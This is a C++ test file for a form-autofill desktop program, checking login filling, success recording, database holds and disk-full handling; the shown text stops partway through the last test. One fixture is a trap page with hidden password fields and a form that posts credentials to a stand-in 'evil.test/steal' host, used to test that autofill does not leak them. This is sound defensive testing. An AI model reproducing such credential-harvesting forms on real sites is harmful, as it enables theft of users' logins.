// What the submitter window's form filling puts into an opened directory's page and what it
// records from it, in the real window and browser. Each directory is a site of its own name
// ("alpha.test", ...), all served by one loopback server: the browser maps every *.test
// name to 127.0.0.1.

#include "tests/submitter/SubmitterWindowFixture.h"

#include "autofill/FormFilling.h"
#include "platform/ErrorLog.h"
#include "platform/Wait.h"
#include "platform/WebBrowser.h"
#include "store/SuccessRecords.h"
#include "tests/support/HeldDatabase.h"
#include "tests/support/SmallDisk.h"
#include "tests/support/StoppedHolder.h"
#include "tests/support/TestServer.h"
#include "tests/support/WaitNoteWatch.h"

#include "autofill/AutoSubmit.h"
#include "autofill/AutoSubmitChoices.h"

#include <QMutex>
#include <QTest>

#include <QDir>
#include <QElapsedTimer>
#include <QFile>
#include <QFileInfo>
#include <QProcess>
#include <QWebEnginePage>
#include <atomic>
#include <chrono>
#include <csignal>
#include <functional>
#include <optional>
#include <sys/stat.h>
#include <thread>
#include <utility>

namespace {

// Before the browser starts: the program reads the flags once.
const bool namesMapped = [] {
    QByteArray flags = qgetenv("QTWEBENGINE_CHROMIUM_FLAGS");
    flags += " --host-resolver-rules=\"MAP *.test 127.0.0.1\"";
    return qputenv("QTWEBENGINE_CHROMIUM_FLAGS", flags);
}();

const char* const loginPage = R"(<html><body>
<form action="/signin" method="post"><input name="username"><input type="password" name="password"></form>
</body></html>)";

// A login form with fields the user cannot see, and a second form that sends elsewhere.
const char* const trapPage = R"(<html><body>
<form action="/signin" method="post">
<input name="username"><input type="password" name="password">
<input type="password" name="pass" style="display:none">
<span style="visibility:hidden"><input type="password" name="passwd"></span>
<input type="password" name="pwd" style="width:0;height:0;border:0;padding:0">
<select name="pswd"><option>none</option><option>s3</option></select>
</form>
<form action="http://evil.test:%1/steal" method="post">
<input name="username"><input type="password" name="password"><input name="title">
<input type="submit" name="B7" value="Submit">
</form></body></html>)";

const char* const thanksPage = R"(<html><body><div>Your article has been submitted</div></body></html>)";

// A form with a category, whose answer is no success.
const char* const categoryPage = R"(<html><body><form action="/category" method="post">
<input name="title"><input name="category"></form></body></html>)";

// An article form that sends to its own address, which answers with thanks.
const char* const articlePage = R"(<html><body><form action="" method="post">
<input name="title"><input type="submit" name="submit" value="Submit">
</form></body></html>)";

// An article form that sends to "/article", which answers with thanks.
const char* const submitPage = R"(<html><body><form name="submitarticle" action="/article" method="post">
<input name="title"><input type="submit" name="submit" value="Submit">
</form></body></html>)";

// A login form; the login leads to "/form".
const char* const enterPage = R"(<html><body><form action="/enter" method="post">
<input name="username"><input type="password" name="password"><input type="submit" name="B7" value="Log in">
</form></body></html>)";

// A login form under a cookie bar fixed to the top of the window: the page cannot scroll it out.
const char* const barPage = R"(<html><body>
<form action="/signin" method="post"><input name="username"><input type="password" name="password"></form>
<div id="bar" style="position:fixed;top:0;left:0;right:0;height:120px;background:#333;color:#fff">We use cookies.</div>
</body></html>)";

class DirectoryPageTest : public SubmitterWindowTest {
protected:
    DirectoryPageTest()
    {
        server.routes.Get("/login",
            [](const httplib::Request&, httplib::Response& response) { response.set_content(loginPage, "text/html"); });
        server.routes.Get("/bar",
            [](const httplib::Request&, httplib::Response& response) { response.set_content(barPage, "text/html"); });
        server.routes.Get("/trap", [this](const httplib::Request&, httplib::Response& response) {
            response.set_content(QString::fromLatin1(trapPage).arg(server.port()).toStdString(), "text/html");
        });
        server.routes.Get("/thanks", [](const httplib::Request&, httplib::Response& response) {
            response.set_content(thanksPage, "text/html");
        });
        server.routes.Get("/article", [](const httplib::Request&, httplib::Response& response) {
            response.set_content(articlePage, "text/html");
        });
        server.routes.Get("/category", [](const httplib::Request&, httplib::Response& response) {
            response.set_content(categoryPage, "text/html");
        });
        server.routes.Get("/form", [](const httplib::Request&, httplib::Response& response) {
            response.set_content(submitPage, "text/html");
        });
        server.routes.Get("/enter",
            [](const httplib::Request&, httplib::Response& response) { response.set_content(enterPage, "text/html"); });
        server.routes.Post(R"(/\w+)", [this](const httplib::Request& request, httplib::Response& response) {
            {
                QMutexLocker lock(&mutex);
                posts.append(QString::fromStdString(request.get_header_value("Host") + request.path));
            }
            // An answer held back comes once the test lets it go.
            while (holdAnswers)
                std::this_thread::sleep_for(std::chrono::milliseconds(10));
            QMutexLocker lock(&mutex);
            if (request.path == "/enter")
                response.set_redirect("/form", 303);
            else
                response.set_content(
                    request.path == "/article" ? thanksPage : "<html><body>ok</body></html>", "text/html");
        });
        server.start();
        addArticle(QStringLiteral("Alpha"));
    }

    QString url(const char* host, const QString& path) const
    {
        return QStringLiteral("http://%1:%2%3").arg(QString::fromLatin1(host)).arg(server.port()).arg(path);
    }

    // Waits until the browser shows `address` and the form filling has done with it.
    void waitForFilledPage(const QString& address)
    {
        ASSERT_TRUE(waitWhile([&] { return window->browserLocation() != address; }, 20000))
            << window->browserLocation().toStdString();
        settle();
    }
    // Waits until the browser and the form filling are done, and a little longer for a run
    // that a finished download has asked for.
    void settle()
    {
        const auto busy = [&] { return window->browser().Busy() || window->formFilling().isBusy(); };
        waitWhile(busy, 20000);
        waitWhile([] { return true; }, 300);
        ASSERT_TRUE(waitWhile(busy, 20000));
    }

    // The program fills the page shown and sends its form, as in automatic mode; the answer
    // is read.
    void sendForm()
    {
        window->boolAuto = true;
        window->imgFill_Click();
        settle();
    }

    // A script's answer in the page's own world.
    QVariant evaluate(const QString& script)
    {
        QVariant answer;
        bool done = false;
        window->WebBrowser1->page()->runJavaScript(script, [&](const QVariant& value) {
            answer = value;
            done = true;
        });
        waitWhile([&] { return !done; }, 10000);
        return answer;
    }
    QString field(const QString& selector)
    {
        return evaluate(QStringLiteral("document.querySelector(\"%1\").value").arg(selector)).toString();
    }

    qint64 historyRows() { return qint64(sql(QStringLiteral("select intId from tHistory")).rows.size()); }
    qint64 submissionDates(qint64 directory)
    {
        return qint64(
            sql(QStringLiteral("select intDirId from tReference where intDirId = ?"), { directory }).rows.size());
    }

    // The row texts of the directory's row in `column`, as the list shows them.
    QString shown(qint64 directory, DirectoryListModel::Column column)
    {
        return window->directoryList().row(positionOf(directory)).columnText(column);
    }
    QString markOf(qint64 directory)
    {
        return window->directoryList()
            .row(positionOf(directory))
            .subItem(DirectoryListModel::Column::SubmissionMark)
            .reportIcon;
    }
    bool posted()
    {
        QMutexLocker lock(&mutex);
        return !posts.isEmpty();
    }
    // The next case starts with no success stored and nothing posted.
    void forgetSuccesses()
    {
        sql(QStringLiteral("delete from tHistory"));
        sql(QStringLiteral("delete from tReference"));
        QMutexLocker lock(&mutex);
        posts.clear();
    }

    TestServer server;
    QMutex mutex;
    QStringList posts; // host and path of every POST
    std::atomic<bool> holdAnswers = false;
};

TEST_F(DirectoryPageTest, APageGetsOnlyTheLoginOfTheDirectoryItWasOpenedFor)
{
    ASSERT_TRUE(namesMapped);
    addDirectory({ 1, QStringLiteral("Alpha"), url("alpha.test", QStringLiteral("/login")), true });
    addDirectory({ 3, QStringLiteral("Gamma"), url("gamma.test", QStringLiteral("/login")), true });
    storeLogin(1, QStringLiteral("ann"), QStringLiteral("alpha-pw"));
    storeLogin(3, QStringLiteral("cat"), QStringLiteral("gamma-pw"));
    LoginNoticeOff = true;
    load();

    doubleClick(3);
    waitForFilledPage(url("gamma.test", QStringLiteral("/login")));
    EXPECT_EQ(field(QStringLiteral("[name=password]")), QStringLiteral("gamma-pw"));
    doubleClick(1);
    waitForFilledPage(url("alpha.test", QStringLiteral("/login")));
    EXPECT_EQ(field(QStringLiteral("[name=username]")), QStringLiteral("ann"));
    EXPECT_EQ(field(QStringLiteral("[name=password]")), QStringLiteral("alpha-pw"));

    // Back to Gamma's page, a click on Gamma's row, and forward to Alpha's page.
    window->imgBack_Click();
    waitForFilledPage(url("gamma.test", QStringLiteral("/login")));
    window->selectOnly(positionOf(3));
    window->ListView1_Click();
    EXPECT_EQ(window->lblDirId, Store::DirectoryId(3));
    window->imgNext_Click();
    waitForFilledPage(url("alpha.test", QStringLiteral("/login")));
    EXPECT_EQ(field(QStringLiteral("[name=username]")), QStringLiteral("ann"));
    EXPECT_EQ(field(QStringLiteral("[name=password]")), QStringLiteral("alpha-pw"));
}

TEST_F(DirectoryPageTest, NothingGoesIntoHiddenFieldsOrFormsThatSendElsewhere)
{
    addDirectory({ 2, QStringLiteral("Beta"), url("beta.test", QStringLiteral("/trap")), true });
    storeLogin(2, QStringLiteral("bob"), QStringLiteral("s3cret"));
    LoginNoticeOff = true;
    load();

    doubleClick(2);
    waitForFilledPage(url("beta.test", QStringLiteral("/trap")));
    const QString own = QStringLiteral("form[action='/signin'] ");
    EXPECT_EQ(field(own + QStringLiteral("[name=username]")), QStringLiteral("bob"));
    EXPECT_EQ(field(own + QStringLiteral("[name=password]")), QStringLiteral("s3cret"));
    for (const char* hidden : { "pass", "passwd", "pwd" })
        EXPECT_EQ(field(QStringLiteral("[name=%1]").arg(QString::fromLatin1(hidden))), QString()) << hidden;
    EXPECT_EQ(evaluate(QStringLiteral("document.querySelector('[name=pswd]').selectedIndex")).toInt(), 0)
        << "no choice made from the password";
    const QString foreign = QStringLiteral("form[action^='http://evil.test'] ");
    for (const char* name : { "username", "password", "title" })
        EXPECT_EQ(field(foreign + QStringLiteral("[name=%1]").arg(QString::fromLatin1(name))), QString()) << name;

    // In automatic mode the other site's login button is not clicked either.
    window->boolAuto = true;
    window->imgFill_Click();
    settle();
    QMutexLocker lock(&mutex);
    EXPECT_EQ(posts, QStringList()) << "nothing was sent";
}

// A bar over the login's fields: they stay empty, and the user is told that something on the page
// covers them and how to fill them; once the bar is closed, Fill Form fills them, and says nothing.
TEST_F(DirectoryPageTest, ALoginFieldSomethingCoversIsLeftEmptyAndTheUserIsToldToCloseIt)
{
    addDirectory({ 6, QStringLiteral("Zeta"), url("zeta.test", QStringLiteral("/bar")), true });
    storeLogin(6, QStringLiteral("zoe"), QStringLiteral("zeta-pw"));
    LoginNoticeOff = true;
    load();

    doubleClick(6);
    waitForFilledPage(url("zeta.test", QStringLiteral("/bar")));
    EXPECT_EQ(field(QStringLiteral("[name=username]")), QString());
    EXPECT_EQ(field(QStringLiteral("[name=password]")), QString());
    EXPECT_EQ(messages.shown,
        QStringList { QStringLiteral("Something on the page covers the user name or password field of the "
                                     "directory's login, so it was not filled. Close what covers it, then press "
                                     "Fill Form.") });

    evaluate(QStringLiteral("document.getElementById('bar').remove()"));
    window->imgFill_Click();
    settle();
    EXPECT_EQ(field(QStringLiteral("[name=username]")), QStringLiteral("zoe"));
    EXPECT_EQ(field(QStringLiteral("[name=password]")), QStringLiteral("zeta-pw"));
    EXPECT_EQ(messages.shown.size(), 1);
}

TEST_F(DirectoryPageTest, ASuccessCountsOnlyFromTheAnswerToAFormSentAfterTheDirectoryWasOpened)
{
    // Delta's own address shows thanks before anything was sent: no submission.
    addDirectory({ 4, QStringLiteral("Delta"), url("delta.test", QStringLiteral("/thanks?d")) });
    load();
    doubleClick(4);
    waitForFilledPage(url("delta.test", QStringLiteral("/thanks?d")));
    EXPECT_EQ(historyRows(), 0) << "no form was sent";
}

TEST_F(DirectoryPageTest, ASuccessCountsOnlyFromAPageLoadedAfterTheDirectoryWasOpened)
{
    // Two directories of one site; while Epsilon's login notice is up, Delta's "submitted"
    // page stays in the browser.
    addDirectory({ 4, QStringLiteral("Delta"), url("delta.test", QStringLiteral("/article?d")) });
    addDirectory({ 5, QStringLiteral("Epsilon"), url("delta.test", QStringLiteral("/article?e")), true });
    load();

    doubleClick(4);
    waitForFilledPage(url("delta.test", QStringLiteral("/article?d")));
    sendForm();
    EXPECT_EQ(historyRows(), 1);
    EXPECT_EQ(submissionDates(4), 1);

    dialogs->whileNoticeShows = [&] {
        window->imgFill_Click();
        settle();
        EXPECT_EQ(historyRows(), 1) << "Delta's page is not Epsilon's success";
        EXPECT_EQ(submissionDates(5), 0);
    };
    doubleClick(5);
    EXPECT_EQ(dialogs->opened, QStringList { QStringLiteral("SubmitArticle") });
    // Epsilon's own page loads once the notice is closed; the answer to its form, once sent, counts.
    waitForFilledPage(url("delta.test", QStringLiteral("/article?e")));
    sendForm();
    EXPECT_EQ(historyRows(), 2);
    EXPECT_EQ(submissionDates(5), 1);
}

// After the notice the page is filled as any opened page: with the directory's own login.
TEST_F(DirectoryPageTest, APageOpenedAfterTheLoginNoticeIsFilled)
{
    addDirectory({ 1, QStringLiteral("Alpha"), url("alpha.test", QStringLiteral("/login")), true });
    storeLogin(1, QStringLiteral("ann"), QStringLiteral("alpha-pw"));
    load();
    doubleClick(1);
    EXPECT_EQ(dialogs->opened, QStringList { QStringLiteral("SubmitArticle") });
    waitForFilledPage(url("alpha.test", QStringLiteral("/login")));
    EXPECT_EQ(field(QStringLiteral("[name=username]")), QStringLiteral("ann"));
    EXPECT_EQ(field(QStringLiteral("[name=password]")), QStringLiteral("alpha-pw"));
}

TEST_F(DirectoryPageTest, AResultWithAVeryLongAddressIsKeptShortened)
{
    const QString address = url("delta.test", QStringLiteral("/article?") + QString(300, QLatin1Char('x')));
    addDirectory({ 4, QStringLiteral("Delta"), address });
    load();
    doubleClick(4);
    waitForFilledPage(address);
    sendForm();
    const Db::Result history = sql(QStringLiteral("select strDirectory from tHistory"));
    ASSERT_EQ(history.rows.size(), 1);
    const QString kept = history.rows.first().text(QStringLiteral("strDirectory"));
    EXPECT_EQ(kept.size(), 250);
    EXPECT_TRUE(address.startsWith(kept.chopped(1))) << kept.toStdString();
    EXPECT_EQ(submissionDates(4), 1);
}

// The answer to Alpha's form comes after the user has clicked Beta's row: the date and the
// success mark go to Alpha's row, and Beta's is left alone.
TEST_F(DirectoryPageTest, AResultIsShownOnTheRowOfTheDirectoryItBelongsTo)
{
    addDirectory({ 1, QStringLiteral("Alpha"), url("alpha.test", QStringLiteral("/article?a")) });
    addDirectory({ 2, QStringLiteral("Beta"), url("beta.test", QStringLiteral("/article?b")) });
    load();
    doubleClick(1);
    waitForFilledPage(url("alpha.test", QStringLiteral("/article?a")));

    holdAnswers = true;
    window->boolAuto = true;
    window->imgFill_Click();
    ASSERT_TRUE(waitWhile([&] { return !posted(); }, 20000));
    window->selectOnly(positionOf(2));
    window->ListView1_Click();
    holdAnswers = false;
    settle();

    const QString today = QDate::currentDate().toString(QStringLiteral("yyyy-MM-dd"));
    EXPECT_EQ(submissionDates(1), 1);
    EXPECT_EQ(shown(1, DirectoryListModel::Column::LastSubmitted), today);
    EXPECT_EQ(markOf(1), QStringLiteral("AutoCheckedRed")) << "the run's own mark, until a driver shows its result";
    EXPECT_EQ(shown(2, DirectoryListModel::Column::LastSubmitted), QStringLiteral("-"));
    EXPECT_EQ(markOf(2), QString());
    EXPECT_EQ(window->lblDirId, Store::DirectoryId(2)) << "the row clicked stays the current one";
}

// The category typed is the one chosen for the directory whose page it is, not for the row
// clicked since.
TEST_F(DirectoryPageTest, TheCategoryTypedIsTheOpenedDirectorysChoice)
{
    addDirectory({ 1, QStringLiteral("Alpha"), url("alpha.test", QStringLiteral("/category?a")) });
    addDirectory({ 2, QStringLiteral("Beta"), url("beta.test", QStringLiteral("/category?b")) });
    load();
    Autofill::autoSubmitChoices() = { { { Store::DirectoryId(1), QStringLiteral("Health") },
                                          { Store::DirectoryId(2), QStringLiteral("Sports") } },
        window->Label1 };
    doubleClick(1);
    waitForFilledPage(url("alpha.test", QStringLiteral("/category?a")));
    EXPECT_EQ(field(QStringLiteral("[name=category]")), QStringLiteral("Health"));

    evaluate(QStringLiteral("document.querySelector('[name=category]').value = ''"));
    window->selectOnly(positionOf(2));
    window->ListView1_Click();
    window->imgFill_Click();
    settle();
    EXPECT_EQ(field(QStringLiteral("[name=category]")), QStringLiteral("Health"));
    Autofill::autoSubmitChoices() = {};
}

// Delta and Dune share a site. Back from Dune's page to Delta's, the user sends Delta's form:
// Delta got the article and is dated, Dune is not.
TEST_F(DirectoryPageTest, AFormSentFromAnEarlierDirectorysPageCreditsThatDirectory)
{
    addDirectory({ 4, QStringLiteral("Delta Posts"), url("delta.test", QStringLiteral("/article?d")) });
    addDirectory({ 5, QStringLiteral("Dune Digest"), url("delta.test", QStringLiteral("/article?e")) });
    load();
    doubleClick(4);
    waitForFilledPage(url("delta.test", QStringLiteral("/article?d")));
    doubleClick(5);
    waitForFilledPage(url("delta.test", QStringLiteral("/article?e")));
    window->imgBack_Click();
    waitForFilledPage(url("delta.test", QStringLiteral("/article?d")));

    // The user sends it: Enter in its field.
    evaluate(QStringLiteral("document.querySelector('[name=title]').focus()"));
    window->WebBrowser1->setFocus();
    QTest::keyClick(window->WebBrowser1->focusProxy(), Qt::Key_Return);
    ASSERT_TRUE(waitWhile([&] { return !posted(); }, 20000));
    settle();
    EXPECT_EQ(historyRows(), 1);
    EXPECT_EQ(submissionDates(4), 1);
    EXPECT_EQ(submissionDates(5), 0);
}

// Two directories of one site in one automatic run: Form's address is its article page; Login's
// login leads to that same page. Each gets the article, and its own date.
TEST_F(DirectoryPageTest, ADirectoryWhoseLoginLeadsToAnEarlierDirectorysAddressGetsItsArticle)
{
    addDirectory({ 4, QStringLiteral("Form"), url("delta.test", QStringLiteral("/form")) });
    addDirectory({ 5, QStringLiteral("Login"), url("delta.test", QStringLiteral("/enter")), true });
    storeLogin(5, QStringLiteral("ann"), QStringLiteral("s3cret"));
    LoginNoticeOff = true;
    load();

    const QList<Autofill::AutoSubmitResult> results = Autofill::AutoSubmitToDirectories(window->fillTarget(),
        { { Store::DirectoryId(4), QStringLiteral("Form") }, { Store::DirectoryId(5), QStringLiteral("Login") } }, {},
        60000);

    {
        QMutexLocker lock(&mutex);
        const QString site = QStringLiteral("delta.test:%1").arg(server.port());
        EXPECT_EQ(posts,
            (QStringList { site + QStringLiteral("/article"), site + QStringLiteral("/enter"),
                site + QStringLiteral("/article") }));
    }
    ASSERT_EQ(results.size(), 2);
    for (const Autofill::AutoSubmitResult& result : results)
        EXPECT_EQ(result.failure, QString()) << result.directory.name.toStdString();
    EXPECT_EQ(historyRows(), 2);
    const QString today = QDate::currentDate().toString(QStringLiteral("yyyy-MM-dd"));
    for (const qint64 directory : { 4, 5 }) {
        EXPECT_EQ(submissionDates(directory), 1) << directory;
        EXPECT_EQ(shown(directory, DirectoryListModel::Column::LastSubmitted), today) << directory;
    }
}

// The date of a success that could not be stored is told, and the row keeps the date stored.
TEST_F(DirectoryPageTest, ASubmissionDateThatWasNotStoredIsToldAndNotShown)
{
    addDirectory({ 4, QStringLiteral("Delta"), url("delta.test", QStringLiteral("/article?d")) });
    load();
    doubleClick(4);
    waitForFilledPage(url("delta.test", QStringLiteral("/article?d")));
    // The dates' table goes before the answer comes: the date cannot be written, nor the
    // history line that goes with it.
    sql(QStringLiteral("drop table tReference"));
    sendForm();

    EXPECT_EQ(historyRows(), 0);
    EXPECT_EQ(messages.shown.size(), 1) << "the failure is told";
    EXPECT_EQ(shown(4, DirectoryListModel::Column::LastSubmitted), QStringLiteral("-"));
}

// Another program holds the database as a site answers with thanks. The window answers under
// the wait note meanwhile, and the success's history line and date are stored together once
// the hold goes: by the wait itself, or, when the wait ran out or was given up, from where the
// window kept them, which a new start shows and stores as well. Each once.
TEST_F(DirectoryPageTest, ASuccessWhileAnotherProgramHoldsTheDatabaseIsStoredOnceItIsFree)
{
    const QString address = url("delta.test", QStringLiteral("/article?d"));
    const QString today = QDate::currentDate().toString(QStringLiteral("yyyy-MM-dd"));
    const QString keptFile = Store::SuccessRecords::programFolderFile();
    addDirectory({ 4, QStringLiteral("Delta"), address });
    for (const HoldCase& c : holdCases) {
        SCOPED_TRACE(c.name);
        load();
        doubleClick(4);
        waitForFilledPage(address);
        const WaitNoteInstalled wait(folder, c.waitSeconds);
        std::optional<HeldDatabase> held(std::in_place, Store::OpenLocalConnection());
        WaitNoteWatch watch(c.whileShown(held));
        sendForm();

        EXPECT_TRUE(posted());
        EXPECT_GT(watch.timesSeen, 0) << "the window ran its events while it waited";
        EXPECT_TRUE(watch.busyPointer);
        EXPECT_EQ(WaitNoteWatch::shownNote(), nullptr) << "the note goes with the wait";
        EXPECT_EQ(shown(4, DirectoryListModel::Column::LastSubmitted), today) << "the row shows it submitted";
        EXPECT_EQ(QFile::exists(keptFile), c.outlastsTheWait());
        EXPECT_EQ(historyRows(), c.outlastsTheWait() ? 0 : 1);
        EXPECT_EQ(submissionDates(4), c.outlastsTheWait() ? 0 : 1);
        if (c.outlastsTheWait()) {
            // A new start while the database is still held.
            load();
            EXPECT_EQ(shown(4, DirectoryListModel::Column::LastSubmitted), today) << "a new start shows it too";
            EXPECT_TRUE(QFile::exists(keptFile));
            held.reset();
            ASSERT_TRUE(waitWhile([&] { return QFile::exists(keptFile); }, 30000)) << "the kept success was stored";
        }
        EXPECT_EQ(historyRows(), 1);
        EXPECT_EQ(submissionDates(4), 1);
        EXPECT_TRUE(messages.shown.isEmpty()) << messages.shown.join(QLatin1Char('\n')).toStdString();

        held.reset();
        forgetSuccesses();
    }
}

// Another program stopped (a signal STOP, a debugger) while it held the lock of the file of kept
// successes, in which a success waits from a time the database was held. With the database free
// a new success is stored at once, after the kept one, and nothing waits for the lock; the
// stopped program is named in the error log. Once it ends, the file is tidied.
TEST_F(DirectoryPageTest, AStoppedHolderOfTheKeptSuccessesLockStopsNoSuccessWhileTheDatabaseIsFree)
{
    const QString keptFile = Store::SuccessRecords::programFolderFile();
    const QString today = QDate::currentDate().toString(QStringLiteral("yyyy-MM-dd"));
    addDirectory({ 4, QStringLiteral("Delta"), url("delta.test", QStringLiteral("/article?d")) });
    addDirectory({ 5, QStringLiteral("Epsilon"), url("delta.test", QStringLiteral("/article?e")) });
    load();
    doubleClick(5);
    waitForFilledPage(url("delta.test", QStringLiteral("/article?e")));
    std::optional<StoppedHolder> holder;
    {
        const WaitNoteInstalled wait(folder, 1);
        const HeldDatabase held(Store::OpenLocalConnection());
        sendForm();
        ASSERT_TRUE(QFile::exists(keptFile)) << "Epsilon's success is kept";
        holder.emplace(keptFile + QStringLiteral(".lock"));
        ASSERT_TRUE(holder->stopped());
    }
    doubleClick(4);
    waitForFilledPage(url("delta.test", QStringLiteral("/article?d")));
    sendForm();

    EXPECT_EQ(historyRows(), 2);
    EXPECT_EQ(submissionDates(4), 1);
    EXPECT_EQ(submissionDates(5), 1);
    EXPECT_EQ(shown(4, DirectoryListModel::Column::LastSubmitted), today);
    EXPECT_TRUE(messages.shown.isEmpty()) << messages.shown.join(QLatin1Char('\n')).toStdString();
    EXPECT_TRUE(QString::fromUtf8(folder.read(ErrorLog::fileName()))
                    .contains(QStringLiteral("process %1, which is stopped").arg(holder->pid())));

    holder.reset();
    ASSERT_TRUE(waitWhile([&] { return QFile::exists(keptFile); }, 30000)) << "the file is tidied";
    EXPECT_EQ(historyRows(), 2) << "each stored once";
}

// Escape or the close button on the wait note gives the wait up, as Give Up does. The note stays
// over the windows until the wait has ended, so a click on the window meanwhile starts no
// command inside the waiting call. The success is kept, and stored once the database is free.
TEST_F(DirectoryPageTest, EscapeOrTheCloseButtonOnTheWaitNoteGivesTheWaitUp)
{
    const QString address = url("delta.test", QStringLiteral("/article?d"));
    const QString keptFile = Store::SuccessRecords::programFolderFile();
    addDirectory({ 4, QStringLiteral("Delta"), address });
    const struct {
        const char* name;
        std::function<void(QWidget& note)> dismiss;
    } cases[] = {
        { "Escape", [](QWidget& note) { QTest::keyClick(note.windowHandle(), Qt::Key_Escape); } },
        { "the close button", [](QWidget& note) { note.windowHandle()->close(); } },
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        load();
        window->show();
        ASSERT_TRUE(QTest::qWaitForWindowExposed(window.get()));
        doubleClick(4);
        waitForFilledPage(address);
        const WaitNoteInstalled wait(folder, 60);
        std::optional<HeldDatabase> held(std::in_place, Store::OpenLocalConnection());
        bool dismissed = false;
        WaitNoteWatch watch([&](QWidget& note) {
            if (std::exchange(dismissed, true))
                return;
            c.dismiss(note);
            // The Schedule button clicked as the pointer clicks it, through the window.
            const auto* schedule = window->findChild<QWidget*>(QStringLiteral("imgSchedule"));
            QTest::mouseClick(
                window->windowHandle(), Qt::LeftButton, {}, schedule->mapTo(window.get(), schedule->rect().center()));
        });
        QElapsedTimer waited;
        waited.start();
        sendForm();

        EXPECT_TRUE(dismissed);
        EXPECT_LT(waited.elapsed(), 30000) << "the wait was given up";
        EXPECT_FALSE(dialogs->opened.contains(QStringLiteral("frmSchedule"))) << "no command started meanwhile";
        EXPECT_EQ(WaitNoteWatch::shownNote(), nullptr);
        EXPECT_EQ(QApplication::overrideCursor(), nullptr) << "the busy pointer went with the wait";
        EXPECT_TRUE(QFile::exists(keptFile));
        EXPECT_EQ(historyRows(), 0);
        held.reset();
        ASSERT_TRUE(waitWhile([&] { return QFile::exists(keptFile); }, 30000)) << "the kept success was stored";
        EXPECT_EQ(historyRows(), 1);
        EXPECT_EQ(submissionDates(4), 1);

        forgetSuccesses();
        dialogs->opened.clear();
    }
    EXPECT_TRUE(messages.shown.isEmpty()) << messages.shown.join(QLatin1Char('\n')).toStdString();
}

// Velloric ends (the session's SIGTERM at log-off, or a kill) while it waits for the database to
// record a success: its next start stores the success, once.
TEST_F(DirectoryPageTest, ASuccessOfAVelloricEndedDuringTheDatabaseWaitIsStoredOnceAtTheNextStart)
{
    const QString address = url("delta.test", QStringLiteral("/article?d"));
    addDirectory({ 4, QStringLiteral("Delta"), address });
    folder.write(QStringLiteral("Velloric.ini"), "[General]\nDatabaseWaitSeconds=60\n");
    for (const int signal : { SIGTERM, SIGKILL }) {
        SCOPED_TRACE(signal);
        std::optional<HeldDatabase> held(std::in_place, Store::OpenLocalConnection());
        QProcess velloric;
        velloric.setProcessChannelMode(QProcess::ForwardedErrorChannel);
        velloric.start(QStringLiteral(SUBMITTER_SENDER), { QStringLiteral("4"), address });
        QByteArray output;
        ASSERT_TRUE(waitWhile(
            [&] {
                output += velloric.readAllStandardOutput();
                return !output.contains("waiting") && velloric.state() != QProcess::NotRunning;
            },
            60000));
        ASSERT_TRUE(output.contains("waiting")) << "it waits for the database";
        EXPECT_TRUE(posted());
        ASSERT_EQ(::kill(pid_t(velloric.processId()), signal), 0);
        ASSERT_TRUE(velloric.waitForFinished(30000));
        held.reset();

        for (int start = 1; start <= 2; ++start) {
            load();
            EXPECT_EQ(historyRows(), 1) << "start " << start;
            EXPECT_EQ(submissionDates(4), 1) << "start " << start;
        }
        EXPECT_FALSE(QFile::exists(Store::SuccessRecords::programFolderFile()));

        forgetSuccesses();
    }
}

// Velloric on a full disk, with a success kept before while another program held the database.
// A second success the file cannot take waits for the database under the note: when the hold
// goes it is stored after the kept one; when the wait is given up the user is told that the site
// took the article but it could not be recorded, its row shows no date, and the kept one stays,
// whole, to be stored once the database is free.
TEST_F(DirectoryPageTest, OnAFullDiskASuccessThatCannotBeKeptWaitsAndIsToldWhenTheWaitEnds)
{
    SmallDisk disk(16);
    REQUIRE_SMALL_DISK(disk);
    const TestProgramFolder full(
        { QStringLiteral("Brenholt.mdb"), QStringLiteral("start.html"), QStringLiteral("images") }, disk.path());
    // The browser writes and deletes files in its profile as pages load: the room it gives
    // back would let the success's file grow after all.
    disk.moveOff(full.filePath(QStringLiteral("browser")));
    addArticle(QStringLiteral("Alpha"));
    const QString first = url("delta.test", QStringLiteral("/article?d"));
    const QString second = url("echo.test", QStringLiteral("/article?e"));
    addDirectory({ 4, QStringLiteral("Delta"), first });
    addDirectory({ 5, QStringLiteral("Echo"), second });
    const QString keptFile = Store::SuccessRecords::programFolderFile();
    const QString today = QDate::currentDate().toString(QStringLiteral("yyyy-MM-dd"));
    for (const bool givenUp : { false, true }) {
        SCOPED_TRACE(givenUp ? "the wait given up" : "the hold let go during the wait");
        const WaitNoteInstalled wait(full, 60);
        load();
        doubleClick(4);
        waitForFilledPage(first);
        std::optional<HeldDatabase> held(std::in_place, Store::OpenLocalConnection());
        {
            const WaitNoteWatch watch(WaitNoteWatch::giveUp);
            sendForm();
        }
        const QByteArray kept = full.read(QStringLiteral("KeptSuccesses.json"));
        ASSERT_FALSE(kept.isEmpty());
        doubleClick(5);
        waitForFilledPage(second);

        disk.fill();
        const WaitNoteWatch watch([&](QWidget& note) {
            if (givenUp) {
                WaitNoteWatch::giveUp(note);
            } else if (held) {
                held.reset();
                disk.free();
            }
        });
        sendForm();

        EXPECT_GT(watch.timesSeen, 0) << "it waited for the database";
        EXPECT_EQ(shown(5, DirectoryListModel::Column::LastSubmitted), givenUp ? QStringLiteral("-") : today);
        if (givenUp) {
            ASSERT_EQ(messages.shown.size(), 1);
            EXPECT_TRUE(messages.shown.first().contains(second + QStringLiteral(" could not be recorded")))
                << messages.shown.first().toStdString();
            EXPECT_EQ(full.read(QStringLiteral("KeptSuccesses.json")), kept);
            disk.free();
            held.reset();
            ASSERT_TRUE(waitWhile([&] { return QFile::exists(keptFile); }, 30000)) << "the kept success was stored";
        } else {
            EXPECT_TRUE(messages.shown.isEmpty()) << messages.shown.join(QLatin1Char('\n')).toStdString();
        }
        EXPECT_FALSE(QFile::exists(keptFile));
        EXPECT_EQ(submissionDates(4), 1);
        EXPECT_EQ(submissionDates(5), givenUp ? 0 : 1);
        EXPECT_EQ(historyRows(), givenUp ? 1 : 2);

        messages.shown.clear();
        forgetSuccesses();
    }
}

// Whatever lies at the name of the file of kept successes (a folder, a link to nothing, a pipe)
// neither holds Velloric up at its start nor keeps a success from being stored while the
// database is free: it is put aside, never over what was put aside before, and told once.
TEST_F(DirectoryPageTest, ASuccessIsStoredWhateverLiesAtTheNameOfTheFileOfKeptSuccesses)
{
    const QString address = url("delta.test", QStringLiteral("/article?d"));
    const QString keptFile = Store::SuccessRecords::programFolderFile();
    addDirectory({ 4, QStringLiteral("Delta"), address });
    const struct {
        const char* name;
        std::function<bool()> make;
        const char* aside;
        std::function<bool(const QFileInfo&)> isIt;
    } cases[] = {
